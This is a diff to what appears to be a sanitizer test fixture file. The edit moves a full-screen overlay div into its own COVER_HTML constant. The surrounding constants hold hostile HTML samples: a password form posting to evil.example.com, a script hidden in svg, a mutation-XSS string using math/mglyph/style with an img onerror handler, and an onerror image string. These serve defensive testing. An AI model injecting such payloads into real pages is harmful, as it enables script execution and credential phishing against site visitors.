@@ -22,7 +22,10 @@ export const HOSTILE_HTML = `
 <form action="https://evil.example.com/"><input name="password"><button>提交</button></form>
 <svg><script>window.__pwned = 'svg'</script></svg>
 <math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 'mxss'">
-<div style="position: fixed; inset: 0; background: rgba(0, 0, 0, 0.01)" data-testid="cover">盖层</div>
 `
+
+/** An article box that tries to cover the whole screen. */
+export const COVER_HTML =
+  '<p>上文</p><div style="position: fixed; inset: 0; background: rgba(0, 0, 0, 0.05)" data-testid="cover">盖层</div>'
 
 export const PLAIN_TEXT = '<img src=x onerror="window.__pwned = \'text\'">\n第二行'
